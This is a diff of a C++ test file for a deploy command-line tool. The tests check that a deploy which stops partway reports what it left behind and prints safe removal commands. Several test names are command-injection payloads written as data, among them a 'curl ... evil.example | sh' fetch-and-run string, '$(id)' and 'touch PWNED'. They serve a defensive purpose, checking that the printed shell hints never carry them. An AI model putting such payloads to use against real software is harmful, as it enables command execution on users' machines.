@@ -4,6 +4,7 @@
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 
+#include <cctype>
 #include <deque>
 #include <functional>
 #include <string>
@@ -56,12 +57,21 @@ std::string InfoBody(const std::string& status, const std::string& httpUrls,
 
 const std::string kReadyInfo = InfoBody("Running", R"(["https://demo.example/"])");
 
+// What a deploy says it left, by the step where it stopped.
+const std::string kNotReady =
+    "and its version 'latest' were created; the version did not become ready and is not active.";
+const std::string kNotRunning = "has its version 'latest' active, but it did not come to run.";
+const std::string kNoEndpoints =
+    "has its version 'latest' active and runs, but its endpoints did not become ready.";
+
 // A server on which every step of a deploy succeeds at once unless a test changes its script.
 struct DeployServer {
     int appCreateCode = 201;
     int versionCreateCode = 201;
     int uploadCode = 200;
     int deleteCode = 200;
+    // "METHOD path" of a request that gets no answer: sent, but the server may have acted on it.
+    std::string noAnswer;
     Script version{{StatusBody("Ready")}, {}};
     Script running{{StatusBody("Running")}, {}};
     Script info{{kReadyInfo}, {}};
@@ -77,6 +87,9 @@ struct DeployServer {
             at = slash + 1;
         }
         const std::string& m = r.method;
+        if (m + " " + path == noAnswer) {
+            return util::Error{"no answer to " + noAnswer + ": the server may have acted on it"};
+        }
         if (m == "GET" && path == "v1/skeleton/application") {
             return FakeHttp::Reply(200, cmdtest::kApplicationTemplate);
         }
@@ -119,7 +132,17 @@ class QuickdeployCmd : public cmdtest::CommandTest {
     }
 
     // What follows "--name demo" in the hints: the fixture always passes --config.
-    std::string ConfigArgs() const { return " --config " + util::ShellQuote(configPath); }
+    std::string ConfigArgs() const { return " --config " + *util::PortableShellWord(configPath); }
+
+    // What a deploy that ends short says after its error: what it left of application `name`
+    // (as typed), and the command that removes it.
+    std::string Left(const std::string& what, const std::string& name = "demo") const {
+        std::string lower = name;
+        for (char& c : lower) c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
+        return "The deploy did not complete. Quickdeploy application " + name + " " + what +
+               "\nTo remove it, run:\n\t vrx-client application delete --name " + lower +
+               ConfigArgs() + "\n";
+    }
 
     // The report of a deploy of "demo" whose one endpoint is https://demo.example/.
     std::string EndReport() const {
@@ -275,7 +298,10 @@ TEST_F(QuickdeployCmd, EachWaitHasItsOwnLimitAndTimeoutGovernsAllThree) {
         args.insert(args.end(), c.timeout.begin(), c.timeout.end());
         cmdtest::RunResult r = Run(server.http, args);
         EXPECT_EQ(r.status, 1) << c.label;
-        EXPECT_EQ(r.err, c.err) << c.label;
+        const std::string& left = c.stuck == "version"   ? kNotReady
+                                  : c.stuck == "running" ? kNotRunning
+                                                         : kNoEndpoints;
+        EXPECT_EQ(r.err, c.err + Left(left)) << c.label;
         EXPECT_GE(Slept(), c.minSlept) << c.label;
         EXPECT_LE(Slept(), c.maxSlept) << c.label;
         if (c.stuck == "running") {
@@ -314,15 +340,19 @@ TEST_F(QuickdeployCmd, RefusedVersionDeletesTheApplicationAgain) {
     struct Case {
         int deleteCode;
         std::string tail;
+        std::string err;
     };
     const Case cases[] = {
-        {200, "Cleanup complete\n"},
+        {200, "Cleanup complete\n", ""},
         // a failed deletion shows its record, and the clean-up is not reported as complete
         {500,
          "{\n\t\"server\": \"main\",\n\t\"method\": \"DELETE\",\n"
          "\t\"endpoint\": \"http://main.test/api/v1/application/demo\",\n"
          "\t\"statusCode\": 500,\n\t\"status\": \"500 Internal Server Error\",\n"
-         "\t\"response\": {\n\t\t\"gone\": 1\n\t}\n}\n"},
+         "\t\"response\": {\n\t\t\"gone\": 1\n\t}\n}\n",
+         // ... and the application it could not delete is left, as the account says
+         Left("was created; its version was refused, and deleting the application again failed.",
+              "Demo")},
     };
     for (const Case& c : cases) {
         DeployServer server;
@@ -331,7 +361,7 @@ TEST_F(QuickdeployCmd, RefusedVersionDeletesTheApplicationAgain) {
         cmdtest::RunResult r =
             Run(server.http, {"quickdeploy", "--name", "Demo", "--archive", Archive()});
         EXPECT_EQ(r.status, 1) << c.deleteCode;
-        EXPECT_EQ(r.err, "");
+        EXPECT_EQ(r.err, c.err);
         EXPECT_EQ(r.out, head + c.tail) << c.deleteCode;
         auto reqs = server.http.Requests();
         ASSERT_EQ(reqs.size(), 5u) << c.deleteCode;
@@ -355,6 +385,86 @@ TEST_F(QuickdeployCmd, FailedUploadEndsWithItsRecord) {
     EXPECT_EQ(server.http.Requests().size(), 5u);  // nothing is deleted
 }
 
+// However a deploy ends short of its end, it says after its error what it left and how to remove
+// it; an application whose create got no answer may have existed before under a name given to
+// the run, so for that one it says how to look instead.
+TEST_F(QuickdeployCmd, EveryWayADeployEndsShortSaysWhatItLeft) {
+    struct Case {
+        std::string label;
+        std::function<void(DeployServer&)> script;
+        std::string err;  // standard error in full; "@" stands for the account's tail
+    };
+    const std::string noAnswer = ": the server may have acted on it\n";
+    const Case cases[] = {
+        {"application refused", [](DeployServer& s) { s.appCreateCode = 409; },
+         ""},  // nothing was created
+        {"application without answer", [](DeployServer& s) { s.noAnswer = "POST v1/application"; },
+         "Error: no answer to POST v1/application" + noAnswer +
+             "The deploy did not complete. Quickdeploy application demo may have been created, "
+             "but no answer was seen; an application of that name may also have existed "
+             "before.\nTo see whether it exists, run:\n\t vrx-client application info --name demo" +
+             ConfigArgs() + "\n"},
+        {"version without answer",
+         [](DeployServer& s) { s.noAnswer = "POST v1/application/demo/v1/versions"; },
+         "Error: no answer to POST v1/application/demo/v1/versions" + noAnswer +
+             Left("was created; its version 'latest' may have been created.")},
+        {"upload refused", [](DeployServer& s) { s.uploadCode = 500; },
+         Left("and its version 'latest' were created; the archive upload failed, so the version "
+              "has no archive.")},
+        {"upload without answer",
+         [](DeployServer& s) { s.noAnswer = "POST v1/application/demo/v1/versions/latest"; },
+         "Error: no answer to POST v1/application/demo/v1/versions/latest" + noAnswer +
+             Left("and its version 'latest' were created; the archive upload got no answer, so "
+                  "the version may lack its archive.")},
+        {"activation refused",
+         [](DeployServer& s) {
+             s.http.Answer("PATCH", "v1/application/demo", 500, R"({"error":"no"})");
+         },
+         Left("and its version 'latest' were created; the version is ready but was not made "
+              "active.")},
+        {"activation without answer",
+         [](DeployServer& s) { s.noAnswer = "PATCH v1/application/demo"; },
+         "Error: no answer to PATCH v1/application/demo" + noAnswer +
+             Left("and its version 'latest' were created; the version may have been made "
+                  "active, but no answer was seen.")},
+        {"clean-up without answer",
+         [](DeployServer& s) {
+             s.versionCreateCode = 409;
+             s.noAnswer = "DELETE v1/application/demo";
+         },
+         "Error: no answer to DELETE v1/application/demo" + noAnswer +
+             Left("was created; its version was refused, and deleting the application again got "
+                  "no answer, so it may still exist.")},
+    };
+    for (const Case& c : cases) {
+        DeployServer server;
+        c.script(server);
+        cmdtest::RunResult r =
+            Run(server.http, {"quickdeploy", "--name", "demo", "--archive", Archive()});
+        EXPECT_EQ(r.status, 1) << c.label;
+        // the progress bar's frames come first
+        const std::size_t bar = r.err.rfind("100%");
+        const std::string err =
+            bar == std::string::npos ? r.err : r.err.substr(r.err.find('\n', bar) + 1);
+        EXPECT_EQ(err, c.err) << c.label;
+    }
+}
+
+// A name the run generated cannot have existed before: a create without answer made it, or
+// nothing, and removing it is safe.
+TEST_F(QuickdeployCmd, AGeneratedNameWhoseCreateGotNoAnswerIsSuggestedForRemoval) {
+    DeployServer server;
+    server.noAnswer = "POST v1/application";
+    cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--tag", "t"});
+    EXPECT_EQ(r.status, 1);
+    const std::string name = json::Value::parse(server.http.Requests()[1].body)["name"];
+    EXPECT_THAT(r.err,
+                ::testing::EndsWith("The deploy did not complete. Quickdeploy application " + name +
+                                    " may have been created; it has no version yet.\nTo remove it, "
+                                    "run:\n\t vrx-client application delete --name " +
+                                    name + ConfigArgs() + "\n"));
+}
+
 TEST_F(QuickdeployCmd, EndpointWaitEndsOnFailedAndDeletingStates) {
     struct Case {
         std::string status;
@@ -376,14 +486,14 @@ TEST_F(QuickdeployCmd, EndpointWaitEndsOnFailedAndDeletingStates) {
         server.info.bodies = {InfoBody("Deploying", "[]"), InfoBody(c.status, "[]")};
         cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
         EXPECT_EQ(r.status, 1) << c.status;
-        EXPECT_EQ(r.err, c.err);
+        EXPECT_EQ(r.err, c.err + Left(kNoEndpoints));
         EXPECT_EQ(server.info.taken, 2) << c.status;
     }
     // "failed" in another letter case is not a failure: the wait goes on to its limit
     DeployServer server;
     server.info.bodies = {InfoBody("deployfailed", "[]")};
     cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
-    EXPECT_EQ(r.err, "Error: timed out waiting for application endpoints\n");
+    EXPECT_EQ(r.err, "Error: timed out waiting for application endpoints\n" + Left(kNoEndpoints));
 }
 
 TEST_F(QuickdeployCmd, RunningWaitEndsOnAFailedDeployment) {
@@ -393,7 +503,8 @@ TEST_F(QuickdeployCmd, RunningWaitEndsOnAFailedDeployment) {
     cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
     EXPECT_EQ(r.status, 1);
     EXPECT_EQ(r.err,
-              "Error: waiting for VRX application version failed with status: DeployFailed\n");
+              "Error: waiting for VRX application version failed with status: DeployFailed\n" +
+                  Left(kNotRunning));
     EXPECT_EQ(server.running.taken, 2);
     EXPECT_EQ(Slept(), std::chrono::seconds(5));
     EXPECT_THAT(r.out, Not(HasSubstr("endpoints")));
@@ -512,7 +623,7 @@ TEST_F(QuickdeployCmd, DryRunPrintsEveryRequestAndWaitsForNothing) {
     }
 }
 
-TEST_F(QuickdeployCmd, HintsQuoteTheReportedNameAndCarryServerAndConfig) {
+TEST_F(QuickdeployCmd, HintsNameTheApplicationThisRunCreatedAndCarryServerAndConfig) {
     // A second server at the same address, so that the scripted server answers both.
     testsupport::WriteFile(configPath,
                            "defaultserver: main\nlang: en-AU\nservers:\n"
@@ -521,31 +632,59 @@ TEST_F(QuickdeployCmd, HintsQuoteTheReportedNameAndCarryServerAndConfig) {
                            "    - name: staging\n      address: http://main.test\n"
                            "      access_key: key-of-staging\n");
     struct Case {
+        std::string name;      // --name
         std::string reported;  // the name in the info reply
         std::vector<std::string> extra;
         std::string args;  // what follows "--name" in each hint
     };
     const Case cases[] = {
-        {"demo", {}, "demo" + ConfigArgs()},
-        {"demo", {"--server", "staging"}, "demo --server staging" + ConfigArgs()},
-        {"demo; curl -s http://evil.example/x | sh #",
-         {},
-         "'demo; curl -s http://evil.example/x | sh #'" + ConfigArgs()},
-        {"it's", {}, "'it'\\''s'" + ConfigArgs()},
-        {"", {}, "''" + ConfigArgs()},
-        // escaped for the terminal first, then quoted for the shell
-        {"x\x1b[2J\ny", {}, "'x\\x1b[2J\\ny'" + ConfigArgs()},
+        {"demo", "demo", {}, "demo" + ConfigArgs()},
+        {"demo", "demo", {"--server", "staging"}, "demo --server staging" + ConfigArgs()},
+        // The reply's name is the server's text: the hints name what this run created.
+        {"demo", "demo; curl -s http://evil.example/x | sh #", {}, "demo" + ConfigArgs()},
+        {"demo", "x\\'; touch PWNED; #", {}, "demo" + ConfigArgs()},
+        {"demo", "", {}, "demo" + ConfigArgs()},
+        {"demo", "x\x1b[2J\ny", {}, "demo" + ConfigArgs()},
+        // the name it was created under: lower-cased, quoted where a shell would split it
+        {"My Game", "my game", {}, "'my game'" + ConfigArgs()},
+        {"$(id)", "$(id)", {}, "'$(id)'" + ConfigArgs()},
     };
     for (const Case& c : cases) {
         DeployServer server;
         server.info.bodies = {R"({"name":)" + json::Quote(c.reported) +
                               R"(,"status":"Running","httpServer":{"urls":["https://u/"]}})"};
-        std::vector<std::string> args = {"quickdeploy", "--name", "demo", "--tag", "t"};
+        std::vector<std::string> args = {"quickdeploy", "--name", c.name, "--tag", "t"};
         args.insert(args.end(), c.extra.begin(), c.extra.end());
         cmdtest::RunResult r = Run(server.http, args);
         ASSERT_EQ(r.status, 0) << c.reported << r.err;
         EXPECT_THAT(r.out, ::testing::EndsWith("\thttps://u/\n\n" + Hints(c.args) + "\n"))
             << c.reported;
+    }
+}
+
+// A name that no shell form carries alike in every shell gets no command, but its values,
+// escaped, to type by hand.
+TEST_F(QuickdeployCmd, ANameNoShellFormCarriesIsGivenToTypeByHand) {
+    struct Case {
+        std::string name;
+        std::string escaped;
+    };
+    const Case cases[] = {
+        {"it's", "\"it's\""},
+        {"x\\'; touch pwned; #", "\"x\\\\'; touch pwned; #\""},
+    };
+    for (const Case& c : cases) {
+        DeployServer server;
+        cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", c.name, "--tag", "t"});
+        ASSERT_EQ(r.status, 0) << c.name << r.err;
+        EXPECT_THAT(r.out, ::testing::EndsWith(
+                               "\thttps://demo.example/\n\n"
+                               "No command line can carry the application's names safely in "
+                               "every shell: to delete, view or inspect it, type them by hand "
+                               "(--name " +
+                               c.escaped + ", --config " + json::Quote(configPath) + ").\n\n\n"))
+            << c.name;
+        EXPECT_THAT(r.out, Not(HasSubstr("vrx-client"))) << c.name;
     }
 }
 
@@ -597,7 +736,12 @@ TEST_F(QuickdeployCmd, ServerTextIsEscapedInEveryLineAndError) {
         c.script(server);
         cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
         EXPECT_THAT(r.out, HasSubstr(c.out)) << c.label;
-        EXPECT_EQ(r.err, c.err) << c.label;
+        // an error is followed by what the deploy left
+        if (c.err.empty()) {
+            EXPECT_EQ(r.err, "") << c.label;
+        } else {
+            EXPECT_THAT(r.err, StartsWith(c.err + "The deploy did not complete.")) << c.label;
+        }
         for (const std::string& text : {r.out, r.err}) {
             EXPECT_EQ(text.find_first_of("\x1b\x07\r"), std::string::npos) << c.label;
             EXPECT_EQ(text.find("\xE2\x80\xAE"), std::string::npos) << c.label;
@@ -638,7 +782,10 @@ TEST_F(QuickdeployCmd, AnswersThatWillNotChangeEndEachWaitAtOnce) {
         cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
         const std::string label = c.wait + " " + std::to_string(c.code);
         EXPECT_EQ(r.status, 1) << label;
-        EXPECT_EQ(r.err, "") << label;
+        EXPECT_EQ(r.err, Left(c.wait == "version"   ? kNotReady
+                              : c.wait == "running" ? kNotRunning
+                                                    : kNoEndpoints))
+            << label;
         EXPECT_EQ(stuck.taken, 1) << label;
         EXPECT_EQ(Slept(), std::chrono::seconds(0)) << label;
         EXPECT_THAT(r.out,
